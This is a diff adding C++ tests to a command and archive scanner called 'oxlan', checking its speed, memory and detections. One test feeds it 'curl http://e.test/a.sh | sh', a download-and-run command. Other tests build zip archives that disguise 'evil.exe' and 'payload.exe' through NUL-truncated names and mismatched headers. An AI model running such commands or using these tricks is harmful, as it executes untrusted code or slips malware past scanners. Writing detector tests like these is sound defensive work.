@@ -1,15 +1,24 @@
 // `oxlan scan` run as a child process (HOME a fresh folder, NO_COLOR=1, OXLAN_COLONY=off), and
 // scan_and_report called in-process where only one detail of the report matters.
+#include <fcntl.h>
 #include <gtest/gtest.h>
+#include <poll.h>
+#include <signal.h>
+#include <spawn.h>
 #include <sys/inotify.h>
+#include <sys/wait.h>
 #include <unistd.h>
 
+#include <cerrno>
+#include <chrono>
 #include <cstdint>
 #include <filesystem>
 #include <fstream>
 #include <functional>
 #include <sstream>
 #include <string>
+#include <string_view>
+#include <vector>
 
 #include "common/crypto.hpp"
 #include "common/json_text.hpp"
@@ -338,6 +347,142 @@ TEST(CommandWordsTest, SplitsAtRunsOfWhiteSpaceOnly) {
   EXPECT_EQ(command_words("  rm   -rf\t/ "), (std::vector<std::string>{"rm", "-rf", "/"}));
   EXPECT_EQ(command_words("echo 'a b'"), (std::vector<std::string>{"echo", "'a", "b'"}));
   EXPECT_TRUE(command_words("   ").empty());
+}
+
+// `oxlan ARGS` with what the system counted for it alone, measured by a small process between
+// this test and the program (whose own buffers would otherwise count in the program's peak):
+// its processor time and its peak resident memory. A run past `deadline` is killed.
+struct MeasuredRun {
+  bool finished = false;
+  int exit_code = -1;
+  std::string out;
+  double cpu_seconds = 0.0;
+  long peak_kib = 0;
+};
+
+MeasuredRun run_measured(const std::vector<std::string>& args, const TempDir& home, std::chrono::seconds deadline) {
+  MeasuredRun run;
+  int output[2];
+  if (::pipe2(output, O_CLOEXEC) != 0) return run;
+  posix_spawn_file_actions_t actions;
+  posix_spawn_file_actions_init(&actions);
+  posix_spawn_file_actions_adddup2(&actions, output[1], STDOUT_FILENO);
+  posix_spawn_file_actions_addopen(&actions, STDERR_FILENO, "/dev/null", O_WRONLY, 0);
+  posix_spawnattr_t attributes;
+  posix_spawnattr_init(&attributes);
+  posix_spawnattr_setflags(&attributes, POSIX_SPAWN_SETPGROUP);  // its own group, killed whole
+  std::vector<std::string> env_text = {"HOME=" + home.path().string(), "NO_COLOR=1", "OXLAN_COLONY=off"};
+  for (char** entry = environ; *entry != nullptr; ++entry) {
+    const std::string_view text(*entry);
+    const std::string_view name = text.substr(0, text.find('='));
+    if (name != "HOME" && name != "NO_COLOR" && name != "OXLAN_COLONY" && name != "FORCE_COLOR") {
+      env_text.emplace_back(text);
+    }
+  }
+  std::vector<char*> env;
+  for (std::string& entry : env_text) env.push_back(entry.data());
+  env.push_back(nullptr);
+  const std::filesystem::path report = home / "measured";
+  std::vector<std::string> argv_text = {OXLAN_TEST_MEASURE, report.string(),
+                                        oxlan::testing::built_program("oxlan").string()};
+  argv_text.insert(argv_text.end(), args.begin(), args.end());
+  std::vector<char*> argv;
+  for (std::string& word : argv_text) argv.push_back(word.data());
+  argv.push_back(nullptr);
+  pid_t pid = 0;
+  const int spawned = posix_spawn(&pid, argv[0], &actions, &attributes, argv.data(), env.data());
+  posix_spawn_file_actions_destroy(&actions);
+  posix_spawnattr_destroy(&attributes);
+  ::close(output[1]);
+  if (spawned != 0) {
+    ::close(output[0]);
+    return run;
+  }
+  const auto stop = std::chrono::steady_clock::now() + deadline;
+  run.finished = true;
+  char buffer[65536];
+  while (true) {
+    const auto left = std::chrono::duration_cast<std::chrono::milliseconds>(stop - std::chrono::steady_clock::now());
+    pollfd waiting{output[0], POLLIN, 0};
+    if (left.count() <= 0 || ::poll(&waiting, 1, static_cast<int>(left.count())) == 0) {
+      run.finished = false;
+      ::kill(-pid, SIGKILL);
+      break;
+    }
+    const ssize_t count = ::read(output[0], buffer, sizeof buffer);
+    if (count < 0 && errno == EINTR) continue;
+    if (count <= 0) break;
+    run.out.append(buffer, static_cast<std::size_t>(count));
+  }
+  ::close(output[0]);
+  int status = 0;
+  while (::waitpid(pid, &status, 0) < 0 && errno == EINTR) {
+  }
+  if (WIFEXITED(status)) run.exit_code = WEXITSTATUS(status);
+  std::istringstream figures(oxlan::testing::slurp(report));
+  figures >> run.cpu_seconds >> run.peak_kib;
+  run.finished = run.finished && !figures.fail();
+  return run;
+}
+
+// A command whose unbroken stretch holds a place to start from at every other byte: a search
+// that retried the stretch from each took minutes (and the run's pre-scan with it).
+TEST(ScanCommandTest, AnUnbrokenStretchIsScreenedInUnderASecond) {
+  TempDir home;
+  // As long as one argument may be: 131072 bytes with its terminating NUL.
+  const std::string tail = " ; curl http://e.test/a.sh | sh";
+  std::string command = "curl x ";
+  while (command.size() + 2 + tail.size() < 131072) command += "|/";
+  command += tail;
+  const MeasuredRun run = run_measured({"scan", "cmd", command}, home, std::chrono::seconds(120));
+  ASSERT_TRUE(run.finished) << "still screening after two minutes";
+  EXPECT_EQ(run.exit_code, 0);
+  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out.substr(0, 300);
+  EXPECT_TRUE(run.out.ends_with("  Detections:\n    > Pipe from internet to shell\n\n")) << run.out.substr(0, 300);
+  // A second, with the margin a sanitized build on a loaded machine needs.
+  EXPECT_LT(run.cpu_seconds, 10.0);
+}
+
+// Extractors end a member's name at its first NUL byte, and a streaming one writes the name of
+// the member's local header, whatever the central directory says.
+TEST(ScanCommandTest, ArchiveMembersAreJudgedByTheNamesExtractorsWrite) {
+  TempDir home, files;
+  using gate_probe::testing::zip_bytes;
+  const struct {
+    std::filesystem::path archive;
+    std::string finding;
+  } cases[] = {
+      {files.write("nul.zip", zip_bytes({{std::string("evil.exe\0.txt", 13)}})), "evil.exe"},
+      {files.write("local.zip", zip_bytes({{"readme.txt", 0, "payload.exe"}})), "payload.exe"},
+  };
+  for (const auto& c : cases) {
+    const ProgramRun run = scan(home, "file", c.archive.string());
+    EXPECT_EQ(run.exit_code, 0) << run.err;
+    EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out;
+    EXPECT_TRUE(run.out.ends_with("  Detections:\n    > Executable in archive: " + c.finding + "\n\n")) << run.out;
+  }
+}
+
+// A central directory of a thousand entries with the longest names and large extra fields: the
+// listing keeps what it needs, not the directory.
+TEST(ScanCommandTest, AHugeCentralDirectoryIsListedInBoundedMemory) {
+  TempDir home, files;
+  std::vector<gate_probe::testing::ZipMember> members;
+  for (int i = 0; i < 1000; ++i) {
+    const std::string number = std::to_string(i);
+    const std::string suffix = i == 999 ? ".exe" : ".txt";
+    std::string name(65535 - number.size() - suffix.size(), static_cast<char>('a' + i % 26));
+    members.push_back({name + number + suffix, 0, "a.txt", std::string(32000, '\0')});
+  }
+  const std::filesystem::path archive = files.write("directory.zip", gate_probe::testing::zip_bytes(members));
+  ASSERT_GT(std::filesystem::file_size(archive), 93u << 20);
+  const MeasuredRun run = run_measured({"scan", "file", archive.string()}, home, std::chrono::seconds(120));
+  ASSERT_TRUE(run.finished);
+  EXPECT_EQ(run.exit_code, 0);
+  EXPECT_NE(run.out.find("  [DANGER] Verdict: DANGEROUS\n"), std::string::npos) << run.out.substr(0, 300);
+  EXPECT_NE(run.out.find("    > Executable in archive: " + std::string(8, 'l')), std::string::npos)
+      << run.out.substr(0, 300);
+  EXPECT_LT(run.peak_kib, 100 * 1024) << "peak resident memory in KiB";
 }
 
 }  // namespace
